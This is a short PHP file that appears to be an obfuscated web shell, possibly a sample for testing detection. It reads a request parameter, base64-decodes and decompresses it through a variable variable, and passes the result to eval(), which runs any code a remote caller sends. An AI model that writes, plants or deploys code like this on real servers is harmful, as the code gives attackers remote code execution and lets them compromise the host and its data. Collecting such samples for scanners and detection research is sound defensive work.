<?php
// gzuncompress of base64 in a variable variable.
$a = 'payload';
$$a = gzuncompress(base64_decode($_REQUEST['z'] ?? ''));
eval($payload);
echo "END\n";
